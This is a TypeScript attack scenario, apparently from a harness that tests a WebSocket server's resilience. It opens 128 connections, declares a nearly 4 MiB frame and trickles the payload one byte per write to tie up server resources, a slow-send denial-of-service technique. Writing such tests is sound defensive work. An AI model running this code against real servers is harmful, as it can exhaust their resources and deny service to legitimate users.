import type { Socket } from 'node:net';
import { ATTACKER_ADDRESS } from '../addresses';
import { lanes, sleep, stopped, type Attack } from '../attack';
import { TEXT, frameHead, rawWebSocket } from '../raw-upgrade';

const CONNECTIONS = 128;
/** Bytes each connection writes one at a time per tick: about 220 KB/s of upload in all. */
const BYTES_PER_TICK = 17;
const TICK_MS = 10;

export const partialFrameTrickle: Attack = {
  title: `a frame declaring 4 MiB - 1, its payload sent one byte per write, ${CONNECTIONS} connections`,
  spread: 'one address',
  phaseMs: 10_000,
  async run({ url, ready }) {
    const sockets = (await lanes(CONNECTIONS, () => rawWebSocket(url, ATTACKER_ADDRESS))).filter((socket): socket is Socket => socket !== null);
    for (const socket of sockets) socket.write(frameHead(TEXT, true, 4 * 1024 * 1024 - 1));
    let sent = 0;
    const byte = Buffer.from('x');
    const until = ready();
    while (!stopped(until)) {
      for (const socket of sockets) {
        for (let i = 0; i < BYTES_PER_TICK && !socket.destroyed; i++) socket.write(byte);
        sent += BYTES_PER_TICK;
      }
      await sleep(TICK_MS);
    }
    const open = sockets.filter((socket) => !socket.destroyed).length;
    for (const socket of sockets) socket.destroy();
    return { summary: `${sockets.length} connections, ${(sent / 1024).toFixed(0)} KB sent one byte a write, ${open} still open at the end` };
  },
};
